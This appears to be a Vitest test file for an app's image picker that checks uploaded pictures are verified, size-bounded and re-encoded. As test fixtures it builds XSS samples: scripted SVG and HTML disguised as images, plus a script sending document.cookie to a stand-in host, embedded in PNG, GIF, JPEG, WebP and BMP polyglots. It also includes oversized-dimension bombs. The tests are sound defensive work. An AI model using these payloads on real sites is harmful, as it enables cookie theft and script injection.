// The shells' picker over a fake of the camera plugin, and the choice between it and the
// browser's file input.
import { afterEach, describe, expect, it, vi } from 'vitest';
import { pickImage } from '../widgets/image_picker';
import {
  ImagePickerError,
  UnreadablePictureError,
  checkPictureBytes,
  shellImagePicker,
  webImagePicker,
  type PickImageOptions,
} from './image_picker';
import { deflateSync } from 'node:zlib';
import { greyPng, pngOf } from '../test/png';
import { fakePictureDecoder, jpegOfSize } from '../test/picture_decoder';
import { fakeCameraBridge } from '../test/image_picker_fakes';
import { setImagePickerForTest } from '../test/platform';
import { setLogSink } from '../test/platform';

const shell = { native: false };
const pluginCalls: unknown[] = [];
vi.mock('@capacitor/core', async (original) => ({
  ...(await original<typeof import('@capacitor/core')>()),
  Capacitor: { isNativePlatform: () => shell.native, getPlatform: () => (shell.native ? 'android' : 'web') },
}));
vi.mock('@capacitor/camera', () => ({
  CameraSource: { Camera: 'CAMERA', Photos: 'PHOTOS', Prompt: 'PROMPT' },
  CameraDirection: { Rear: 'REAR', Front: 'FRONT' },
  CameraResultType: { Base64: 'base64', Uri: 'uri', DataUrl: 'dataUrl' },
  Camera: {
    getPhoto: async (options: unknown) => {
      pluginCalls.push(options);
      return { base64String: PNG_1x1, format: 'png' };
    },
  },
}));

const logged: string[] = [];
setLogSink((_level, line) => logged.push(line));

afterEach(() => {
  shell.native = false;
  pluginCalls.length = 0;
  logged.length = 0;
  setImagePickerForTest(null);
  document.body.innerHTML = '';
});

// A 1×1 PNG.
const PNG_1x1 =
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==';

const OPTIONS: PickImageOptions = {
  maxWidth: 720,
  maxHeight: 720,
  imageQuality: 80,
  preferRearCamera: true,
  requestFullMetadata: true,
};

describe('the shells pick through the camera plugin', () => {
  it.each([
    ['camera', 'taken', 'CAMERA', 'photo.png'],
    ['gallery', 'picked', 'PHOTOS', 'picked.png'],
  ] as const)(
    'from the %s: a photo %s comes back as an image file',
    async (source, _how, pluginSource, name) => {
      const camera = fakeCameraBridge([{ base64String: PNG_1x1, format: 'png' }]);
      const file = await shellImagePicker(async () => camera, fakePictureDecoder()).pick(source, OPTIONS);
      expect(camera.calls).toEqual([
        { source: pluginSource, direction: 'REAR', width: 720, height: 720, quality: 100 },
      ]);
      expect(file?.name).toBe(name);
      expect(file?.type).toBe('image/png');
      const bytes = await new Promise<ArrayBuffer>((resolve) => {
        const reader = new FileReader();
        reader.onload = () => resolve(reader.result as ArrayBuffer);
        reader.readAsArrayBuffer(file!);
      });
      expect(new TextDecoder().decode(new Uint8Array(bytes).slice(1, 4))).toBe('PNG');
    },
  );

  it.each([
    ['cancelled', new Error('User cancelled photos app'), null],
    ['refused the camera', new Error('User denied access to camera'), 'User denied access to camera'],
    ['refused the photos', new Error('User denied access to photos'), 'User denied access to photos'],
    [
      'without a camera',
      new Error("Device doesn't have a camera available"),
      "Device doesn't have a camera available",
    ],
  ])('%s: %s', async (_case, failure, error) => {
    const picker = shellImagePicker(async () => fakeCameraBridge([failure]));
    const outcome = await picker.pick('camera', OPTIONS).catch((e: unknown) => e);
    if (error === null) expect(outcome).toBeNull();
    else expect(outcome).toEqual(new ImagePickerError(error));
  });

  it.each([
    ['no picture', { format: 'jpeg' }, 'the camera gave no picture'],
    ['no Base64', { base64String: '%%%', format: 'jpeg' }, 'the camera gave a picture that cannot be read'],
  ])('a photo with %s fails as a picker error', async (_case, photo, message) => {
    const picker = shellImagePicker(async () => fakeCameraBridge([photo]));
    await expect(picker.pick('gallery', OPTIONS)).rejects.toEqual(new ImagePickerError(message));
  });

  it('a photo the web view cannot decode fails the same image check as on the web', async () => {
    vi.stubGlobal('createImageBitmap', async () => {
      throw new Error('undecodable');
    });
    try {
      const picker = shellImagePicker(async () =>
        fakeCameraBridge([{ base64String: PNG_1x1, format: 'heic' }]),
      );
      await expect(picker.pick('gallery', OPTIONS)).rejects.toEqual(
        new ImagePickerError('the picked image cannot be read'),
      );
    } finally {
      vi.unstubAllGlobals();
    }
  });

  it('the front camera when the rear one is not preferred', async () => {
    const camera = fakeCameraBridge([{ base64String: PNG_1x1, format: 'png' }]);
    await shellImagePicker(async () => camera, fakePictureDecoder()).pick('camera', {
      ...OPTIONS,
      preferRearCamera: false,
    });
    expect(camera.calls[0]?.direction).toBe('FRONT');
  });

  it('through the photo step: a refusal gives nothing and is logged, a cancel gives nothing silently', async () => {
    const camera = fakeCameraBridge([
      new Error('User denied access to camera'),
      new Error('User cancelled photos app'),
    ]);
    setImagePickerForTest(shellImagePicker(async () => camera));
    expect(await pickImage('camera')).toBeNull();
    expect(logged).toEqual(['Failed to pick image: User denied access to camera']);
    expect(await pickImage('camera')).toBeNull();
    expect(logged).toEqual(['Failed to pick image: User denied access to camera']);
  });
});

describe('imagePicker() chooses by platform', () => {
  it('in a shell: the camera plugin, with the base64 result and no copy into the gallery', async () => {
    shell.native = true;
    vi.resetModules();
    // jsdom decodes and draws no picture: the web view's decoder answers the 1×1 picture, and
    // its canvas draws it onto the 1×1 PNG.
    const bitmap = { width: 1, height: 1, close: () => undefined };
    vi.stubGlobal('createImageBitmap', async () => bitmap);
    const drawn: unknown[] = [];
    const context = vi
      .spyOn(HTMLCanvasElement.prototype, 'getContext')
      .mockImplementation(
        () => ({ drawImage: (...args: unknown[]) => drawn.push(args) }) as unknown as RenderingContext,
      );
    const toBlob = vi
      .spyOn(HTMLCanvasElement.prototype, 'toBlob')
      .mockImplementation((done, type) => done(new Blob([Buffer.from(PNG_1x1, 'base64')], { type })));
    const fresh = await import('./image_picker');
    const file = await fresh.imagePicker().pick('camera', OPTIONS);
    vi.unstubAllGlobals();
    context.mockRestore();
    toBlob.mockRestore();
    expect(file?.type).toBe('image/png');
    expect(drawn).toEqual([[bitmap, 0, 0, 1, 1]]);
    expect(pluginCalls).toEqual([
      expect.objectContaining({
        source: 'CAMERA',
        resultType: 'base64',
        saveToGallery: false,
        direction: 'REAR',
      }),
    ]);
    expect(document.querySelector('input[type="file"]')).toBeNull();
  });

  it('in a browser: the file input, asking for the rear camera', async () => {
    vi.resetModules();
    const fresh = await import('./image_picker');
    const picked = fresh.imagePicker().pick('camera', OPTIONS);
    const input = document.querySelector<HTMLInputElement>('input[type="file"]');
    expect(input?.accept).toBe('image/*');
    expect(input?.getAttribute('capture')).toBe('environment');
    input!.dispatchEvent(new Event('cancel'));
    expect(await picked).toBeNull();
    expect(pluginCalls).toEqual([]);
  });
});

// ---------------------------------------------------------------- the picture gate

/** A JPEG's layout: start, a JFIF header, one scan of entropy-coded bytes, end. */
function jpegBytes(): Uint8Array {
  const jfif = [
    0xff, 0xe0, 0x00, 0x10, 0x4a, 0x46, 0x49, 0x46, 0x00, 0x01, 0x01, 0x00, 0x00, 0x01, 0x00, 0x01, 0x00,
    0x00,
  ];
  const frame = [0xff, 0xc0, 0x00, 0x0b, 0x08, 0x00, 0x01, 0x00, 0x01, 0x01, 0x01, 0x11, 0x00];
  const scan = [0xff, 0xda, 0x00, 0x08, 0x01, 0x01, 0x00, 0x00, 0x3f, 0x00];
  // Entropy-coded data with a stuffed 0xFF and a restart marker, as encoders write them.
  const data = [0x12, 0xff, 0x00, 0x34, 0xff, 0xd0, 0x56, 0x78, 0x9a];
  return new Uint8Array([0xff, 0xd8, ...jfif, ...frame, ...scan, ...data, 0xff, 0xd9]);
}

const PNG = greyPng(3, 2, (x) => x === 1);
const JPEG = jpegBytes();
const HTML = new TextEncoder().encode('<!doctype html><html><body><script>alert(1)</script></body></html>');
const SVG = new TextEncoder().encode(
  '<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>alert(document.domain)</script></svg>',
);

const base64 = (bytes: Uint8Array) => Buffer.from(bytes).toString('base64');

/** A file picked through the browser's file input, its type the one the browser gives its name. */
async function pickedOnTheWeb(bytes: Uint8Array, name: string, type: string, decoder = fakePictureDecoder()) {
  const picked = webImagePicker(decoder).pick('gallery', OPTIONS);
  const input = document.querySelector<HTMLInputElement>('input[type="file"]')!;
  Object.defineProperty(input, 'files', { value: [new File([bytes as BlobPart], name, { type })] });
  input.dispatchEvent(new Event('change'));
  return picked;
}

describe('every picked or taken file is decoded as the picture it claims to be', () => {
  it.each([
    ['a PNG', PNG, 'avatar.png', 'image/png', true],
    ['a JPEG', JPEG, 'photo.jpg', 'image/jpeg', true],
    ['an HTML page named .gif', HTML, 'avatar.gif', 'image/gif', false],
    ['a scripted SVG', SVG, 'avatar.svg', 'image/svg+xml', false],
    ['a truncated JPEG', JPEG.subarray(0, JPEG.length - 6), 'photo.jpg', 'image/jpeg', false],
    ['a JPEG cut in its header', JPEG.subarray(0, 12), 'photo.jpg', 'image/jpeg', false],
    ['a truncated PNG', PNG.subarray(0, PNG.length - 12), 'avatar.png', 'image/png', false],
    ['a PNG claimed as a JPEG', PNG, 'avatar.jpg', 'image/jpeg', false],
  ] as const)('from the file input, %s: taken %s', async (_name, bytes, name, type, taken) => {
    const decoder = fakePictureDecoder();
    const outcome = await pickedOnTheWeb(bytes, name, type, decoder).catch((e: unknown) => e);
    if (taken) {
      expect(outcome).toBeInstanceOf(File);
      expect(decoder.decoded).toHaveLength(1);
      expect(decoder.closed).toBe(1);
    } else {
      expect(outcome).toBeInstanceOf(UnreadablePictureError);
      expect(outcome).toEqual(new ImagePickerError('the picked image cannot be read'));
      // Refused on its bytes, before any decoder sees it.
      expect(decoder.decoded).toEqual([]);
    }
  });

  it.each([
    ['an HTML page said to be a GIF', HTML, 'gif'],
    ['an SVG', SVG, 'svg'],
    ['a truncated JPEG', JPEG.subarray(0, JPEG.length - 4), 'jpeg'],
  ])('from the camera plugin, %s is refused', async (_name, bytes, format) => {
    const picker = shellImagePicker(
      async () => fakeCameraBridge([{ base64String: base64(bytes), format }]),
      fakePictureDecoder(),
    );
    await expect(picker.pick('gallery', OPTIONS)).rejects.toBeInstanceOf(UnreadablePictureError);
  });

  it('a file whose bytes look right but which does not decode is refused', async () => {
    const decoder = fakePictureDecoder(
      new DOMException('The source image could not be decoded.', 'InvalidStateError'),
    );
    await expect(pickedOnTheWeb(PNG, 'avatar.png', 'image/png', decoder)).rejects.toBeInstanceOf(
      UnreadablePictureError,
    );
    expect(decoder.decoded).toHaveLength(1);
  });

  it.each([
    ['a PNG', PNG, 'image/png', null],
    ['a JPEG under its other name', JPEG, 'image/jpg', null],
    ['an SVG', SVG, 'image/svg+xml', 'an SVG picture'],
    ['an HTML page', HTML, 'image/gif', 'not a picture (claimed image/gif)'],
    ['a JPEG claimed as a PNG', JPEG, 'image/png', 'a image/jpeg file claimed as image/png'],
    ['a JPEG without its end', JPEG.subarray(0, JPEG.length - 2), 'image/jpeg', 'a cut JPEG'],
  ] as const)('the bytes of %s: %s', (_name, bytes, type, refusal) => {
    expect(checkPictureBytes(bytes, type)).toBe(refusal);
  });
});

describe('a refused picture through the photo step', () => {
  it('gives nothing and is logged with the reason', async () => {
    const camera = fakeCameraBridge([{ base64String: base64(HTML), format: 'gif' }]);
    setImagePickerForTest(shellImagePicker(async () => camera, fakePictureDecoder()));
    expect(await pickImage('gallery')).toBeNull();
    expect(logged).toContain('Failed to pick image: the picked image cannot be read');
    expect(logged).toContain('picture refused: not a picture (claimed image/gif)');
  });
});

// ---------------------------------------------------------------- bounded, and the picture alone

const bytesOf = (...parts: (Uint8Array | number[] | string)[]) =>
  new Uint8Array(parts.flatMap((p) => (typeof p === 'string' ? [...new TextEncoder().encode(p)] : [...p])));
const le16 = (n: number) => [n & 0xff, (n >> 8) & 0xff];
const le24 = (n: number) => [n & 0xff, (n >> 8) & 0xff, (n >> 16) & 0xff];
const le32 = (n: number) => [...le24(n), (n >>> 24) & 0xff];
const be32 = (n: number) => [(n >>> 24) & 0xff, (n >> 16) & 0xff, (n >> 8) & 0xff, n & 0xff];
const text = (bytes: Uint8Array) => new TextDecoder('latin1').decode(bytes);
/** A file's bytes (jsdom's File has no arrayBuffer). */
const fileBytes = (file: Blob) =>
  new Promise<Uint8Array>((resolve) => {
    const reader = new FileReader();
    reader.onload = () => resolve(new Uint8Array(reader.result as ArrayBuffer));
    reader.readAsArrayBuffer(file);
  });

const PAGE = '<html><body><script>fetch("https://collect.test/?" + document.cookie)</script></body></html>';

/** A PNG that declares this size, with an empty deflate stream for its pixels (about 70 bytes). */
function pngDeclaring(width: number, height: number): Uint8Array {
  return pngOf(
    ['IHDR', new Uint8Array([...be32(width), ...be32(height), 8, 6, 0, 0, 0])],
    ['IDAT', new Uint8Array(deflateSync(Buffer.alloc(0)))],
    ['IEND', new Uint8Array(0)],
  );
}

/** A GIF of this screen size with one 1×1 frame (its size too, where given) and, first, these extensions. */
function gif(width: number, height: number, extensions: number[][] = [], frame = { width: 1, height: 1 }) {
  return bytesOf(
    'GIF89a',
    [...le16(width), ...le16(height), 0x80, 0, 0, 0xff, 0xff, 0xff, 0, 0, 0],
    ...extensions,
    [0x2c, 0, 0, 0, 0, ...le16(frame.width), ...le16(frame.height), 0, 0x02, 0x02, 0x44, 0x01, 0x00, 0x3b],
  );
}
/** A comment extension: the text in sub-blocks of at most 255 bytes. */
function gifComment(comment: string): number[] {
  const bytes = [...new TextEncoder().encode(comment)];
  const blocks: number[] = [];
  for (let i = 0; i < bytes.length; i += 255) {
    const block = bytes.slice(i, i + 255);
    blocks.push(block.length, ...block);
  }
  return [0x21, 0xfe, ...blocks, 0];
}

/** A lossless WebP's header of this size; a VP8X canvas of it where `extended`. */
function webp(width: number, height: number, extended = false): Uint8Array {
  const chunk = extended
    ? ['VP8X', [...le32(10), 0, 0, 0, 0, ...le24(width - 1), ...le24(height - 1)]]
    : ['VP8L', [...le32(5), 0x2f, ...le32((width - 1) | ((height - 1) << 14))]];
  const body = bytesOf('WEBP', chunk[0] as string, chunk[1] as number[]);
  return bytesOf('RIFF', le32(body.length), body);
}

/** A 24-bit BMP's headers of this size. */
function bmp(width: number, height: number): Uint8Array {
  return bytesOf(
    'BM',
    le32(54),
    [0, 0, 0, 0],
    le32(54),
    le32(40),
    le32(width),
    le32(height),
    le16(1),
    le16(24),
    new Array(24).fill(0),
  );
}

/** An ISO media box. */
const box = (type: string, ...payload: (number[] | Uint8Array)[]) => {
  const body = bytesOf(...payload);
  return bytesOf(be32(body.length + 8), type, body);
};
/** A HEIC's boxes, with an image extent of this size (none where null). */
function heic(size: { width: number; height: number } | null): Uint8Array {
  const ispe = size === null ? [] : box('ispe', [0, 0, 0, 0], be32(size.width), be32(size.height));
  return bytesOf(
    box('ftyp', bytesOf('heic', [0, 0, 0, 0], 'mif1heic')),
    box(
      'meta',
      [0, 0, 0, 0],
      box('hdlr', [0, 0, 0, 0, 0, 0, 0, 0], bytesOf('pict')),
      box('iprp', box('ipco', ispe)),
    ),
  );
}

/** A JPEG with a comment segment after its frame header. */
function jpegWithComment(comment: string): Uint8Array {
  const plain = jpegOfSize(3, 2);
  const c = new TextEncoder().encode(comment);
  return bytesOf(plain.subarray(0, 15), [0xff, 0xfe, ...le16(c.length + 2).reverse()], c, plain.subarray(15));
}

describe('a picture declaring more pixels than a phone camera takes is refused before decoding', () => {
  it.each([
    ['a 70-byte PNG declaring 10^10 pixels', pngDeclaring(100_000, 100_000), 'image/png', '100000 × 100000'],
    ['a PNG one pixel wider than 16384', pngDeclaring(16_385, 1), 'image/png', '16385 × 1'],
    ['a PNG of 16384 × 12289', pngDeclaring(16_384, 12_289), 'image/png', '16384 × 12289'],
    ['a JPEG declaring 65535 × 65535', jpegOfSize(65_535, 65_535), 'image/jpeg', '65535 × 65535'],
    ['a GIF whose screen is 65535 × 65535', gif(65_535, 65_535), 'image/gif', '65535 × 65535'],
    [
      'a GIF whose frame is 65535 × 65535',
      gif(1, 1, [], { width: 65_535, height: 65_535 }),
      'image/gif',
      '65535 × 65535',
    ],
    ['a WebP canvas of 20000 × 20000', webp(20_000, 20_000, true), 'image/webp', '20000 × 20000'],
    ['a BMP of 100000 × 100000', bmp(100_000, 100_000), 'image/bmp', '100000 × 100000'],
    [
      'a HEIC image of 100000 × 100000',
      heic({ width: 100_000, height: 100_000 }),
      'image/heic',
      '100000 × 100000',
    ],
  ])('%s', async (_name, bytes, type, size) => {
    const decoder = fakePictureDecoder({ width: 1, height: 1 });
    const outcome = await pickedOnTheWeb(bytes, 'big', type, decoder).catch((e: unknown) => e);
    expect(outcome).toEqual(new ImagePickerError('the picked image cannot be read'));
    expect(decoder.decoded).toEqual([]);
    expect(logged).toContain(`picture refused: it declares ${size} pixels`);
  });

  it.each([
    ['a HEIC that declares no size', heic(null), 'image/heic', 'no declared size'],
    ['a GIF cut before its end', gif(2, 2).subarray(0, 20), 'image/gif', 'a cut GIF'],
  ])('%s is refused too', async (_name, bytes, type, why) => {
    const decoder = fakePictureDecoder();
    await expect(pickedOnTheWeb(bytes, 'pic', type, decoder)).rejects.toBeInstanceOf(UnreadablePictureError);
    expect(decoder.decoded).toEqual([]);
    expect(logged).toContain(`picture refused: ${why}`);
  });

  it.each([
    ['a 200-megapixel photo (16320 × 12240)', jpegOfSize(16_320, 12_240), 'image/jpeg', 16_320, 12_240],
    ['a PNG of 16384 × 12288', pngDeclaring(16_384, 12_288), 'image/png', 16_384, 12_288],
    ['a HEIC of 4032 × 3024', heic({ width: 4032, height: 3024 }), 'image/heic', 4032, 3024],
    ['a WebP of 16383 × 12000', webp(16_383, 12_000), 'image/webp', 16_383, 12_000],
  ])('%s is decoded, and scaled to the bound', async (_name, bytes, type, width, height) => {
    const decoder = fakePictureDecoder({ width, height });
    const file = await pickedOnTheWeb(bytes, 'photo', type, decoder);
    expect(decoder.decoded).toHaveLength(1);
    expect(file?.type).toBe('image/jpeg');
    const [drawn] = decoder.encoded;
    expect(Math.max(drawn!.width, drawn!.height)).toBe(720);
  });
});

describe('what is taken holds the picture alone, drawn again from its pixels', () => {
  const withText = pngOf(
    ['IHDR', new Uint8Array([...be32(3), ...be32(2), 8, 0, 0, 0, 0])],
    ['tEXt', bytesOf('Comment', [0], PAGE)],
    ['IDAT', new Uint8Array(deflateSync(Buffer.alloc(8, 0xff)))],
    ['IEND', new Uint8Array(0)],
  );
  it.each([
    [
      'a PNG with a page after its end',
      bytesOf(PNG, PAGE),
      'avatar.png',
      'image/png',
      'image/png',
      'avatar.png',
    ],
    ['a PNG with a text chunk', withText, 'avatar.png', 'image/png', 'image/png', 'avatar.png'],
    [
      'a GIF with an HTML comment',
      gif(3, 2, [gifComment(PAGE)]),
      'moving.gif',
      'image/gif',
      'image/png',
      'moving.png',
    ],
    [
      'a GIF with a page after its end',
      bytesOf(gif(3, 2), PAGE),
      'moving.gif',
      'image/gif',
      'image/png',
      'moving.png',
    ],
    [
      'a WebP with a page after its RIFF',
      bytesOf(webp(3, 2), PAGE),
      'photo.webp',
      'image/webp',
      'image/jpeg',
      'photo.jpg',
    ],
    ['a JPEG with a comment', jpegWithComment(PAGE), 'photo.jpeg', 'image/jpeg', 'image/jpeg', 'photo.jpg'],
    [
      'a BMP with a page after its pixels',
      bytesOf(bmp(3, 2), PAGE),
      'scan.bmp',
      'image/bmp',
      'image/png',
      'scan.png',
    ],
  ])('%s', async (_name, bytes, name, type, sentType, sentName) => {
    expect(text(bytes)).toContain('<script>');
    const decoder = fakePictureDecoder({ width: 3, height: 2 });
    const file = (await pickedOnTheWeb(bytes, name, type, decoder))!;
    expect(decoder.encoded).toEqual([{ width: 3, height: 2, type: sentType, quality: 0.8 }]);
    expect([file.type, file.name]).toEqual([sentType, sentName]);
    const sent = await fileBytes(file);
    // The new file as it was drawn, ending where its picture ends, with nothing of the picked one.
    expect(sent).toEqual(sentType === 'image/png' ? greyPng(3, 2, () => false) : jpegOfSize(3, 2));
    expect(text(sent)).not.toContain('script');
    expect(decoder.closed).toBe(1);
  });

  it.each([
    ['a PNG larger than the bound', 'image/png', { width: 1440, height: 900 }, 'image/jpeg', [720, 450]],
    ['a GIF larger than the bound', 'image/gif', { width: 900, height: 900 }, 'image/jpeg', [720, 720]],
    ['a GIF within it', 'image/gif', { width: 300, height: 200 }, 'image/png', [300, 200]],
    ['a JPEG within it', 'image/jpeg', { width: 640, height: 480 }, 'image/jpeg', [640, 480]],
  ] as const)('%s (%s) is drawn again', async (_name, type, size, sentType, [width, height]) => {
    const bytes = {
      'image/png': pngDeclaring(size.width, size.height),
      'image/gif': gif(size.width, size.height),
      'image/jpeg': jpegOfSize(size.width, size.height),
    }[type];
    const decoder = fakePictureDecoder(size);
    const file = await pickedOnTheWeb(bytes, 'picked', type, decoder);
    expect(file?.type).toBe(sentType);
    expect(decoder.encoded).toEqual([{ width, height, type: sentType, quality: 0.8 }]);
  });

  it('from the camera plugin as from the file input', async () => {
    const decoder = fakePictureDecoder({ width: 3, height: 2 });
    const camera = fakeCameraBridge([{ base64String: base64(bytesOf(PNG, PAGE)), format: 'png' }]);
    const file = await shellImagePicker(async () => camera, decoder).pick('gallery', OPTIONS);
    expect(await fileBytes(file!)).toEqual(greyPng(3, 2, () => false));
  });

  it('a picture that cannot be drawn again is refused, never handed on as it was', async () => {
    const decoder = fakePictureDecoder({ width: 3, height: 2 }, 'fails');
    await expect(
      pickedOnTheWeb(bytesOf(PNG, PAGE), 'avatar.png', 'image/png', decoder),
    ).rejects.toBeInstanceOf(UnreadablePictureError);
    expect(decoder.closed).toBe(1);
  });
});
